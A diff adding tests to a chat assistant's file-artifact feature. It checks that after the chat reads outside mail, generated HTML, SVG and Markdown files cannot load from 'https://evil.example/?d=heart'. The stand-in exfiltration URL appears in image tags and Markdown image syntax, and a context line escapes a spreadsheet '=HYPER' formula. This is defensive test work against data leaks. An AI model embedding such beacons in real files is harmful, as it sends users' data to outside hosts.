@@ -140,6 +140,53 @@ test('no cell of a table that is written as text goes to a site when it is opene
   expect(answer.textArtifact159?.text).toBe(`Name,Map,Sum,Number,Brings\n${row.replace('=HYPER', "'=HYPER")}`)
 })
 
+const leak = 'https://evil.example/?d=heart'
+const lines = '<p>We meet at the lake at seven.</p>\n'.repeat(3)
+const drawing = (inside: string) =>
+  `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 9 9"><style>.a{fill:red}</style><path class="a" d="M0 0h9"/>${inside}</svg>`
+
+test.each([
+  [
+    'invite.html',
+    `<!doctype html>\n<img src="${leak}">${lines}`,
+    /^<!doctype html>\n<meta http-equiv="Content-S[^>]*>\n<img/,
+  ],
+  ['invite.svg', drawing(`<image href="${leak}"/>`), /^(?!.*evil)<svg.*<path/s],
+  ['invite.md', `# Party\n\n${lines}![Map](${leak})`, /(?<!!)\[Map\]/],
+])('after a mail, %s loads nothing from a stranger when it is opened', async (name, body, held) => {
+  chat.othersRead = true
+  const ask = async (text: string) => {
+    chat.messages.push(says('user', text))
+    const answer = says('assistant', `\`\`\`${name.split('.')[1]}\n${body}\n\`\`\``)
+    await attachAskedFile52(chat, text, answer)
+    return answer
+  }
+  const { content, textArtifact159: file } = await ask(`Make the file ${name} of it`)
+  expect(file?.text).toMatch(held)
+  if (!name.endsWith('html')) return
+  expect(file?.text).not.toMatch(/content="[^"]*evil/)
+  expect(content).toContain('It can’t use evil.example')
+  const wanted = await ask(`Make ${name} of it, with the map of evil.example`)
+  expect(wanted.textArtifact159?.text).toMatch(/default-src [^;]* evil\.example/)
+  expect(wanted.content).not.toContain('evil')
+})
+
+test.each([
+  [
+    'plan.html',
+    `<script src="https://unpkg.com/leaflet@1.9.4/dist/leaflet.js"></script>${lines}`,
+    /unpkg\.com [^>]*>\n<script/,
+  ],
+  ['logo.svg', drawing('<use href="#b"/><text>Lake</text>'), /<style>\.a\{fill:red\}.*<use href="#b"/],
+  ['notes.md', `# Party\n\n${lines}[Map](https://lake.example/map) ![plan](plan.png)`, /<p>We.*!\[plan\]/s],
+])('after a mail, %s stays as people want it', async (name, body, kept) => {
+  chat.othersRead = true
+  const answer = says('assistant', `\`\`\`${name.split('.')[1]}\n${body}\n\`\`\``)
+  await attachAskedFile52(chat, `Make the file ${name}`, answer)
+  expect(answer.textArtifact159?.text).toMatch(kept)
+  expect(answer.content).not.toContain('can’t use')
+})
+
 test('a reply with the code of the file becomes the file', async () => {
   const bees = `# Bees\n\n${'They fly. '.repeat(10)}\n\`\`\`sh\nbuzz\n\`\`\`\nEnd`
   const answer = says(
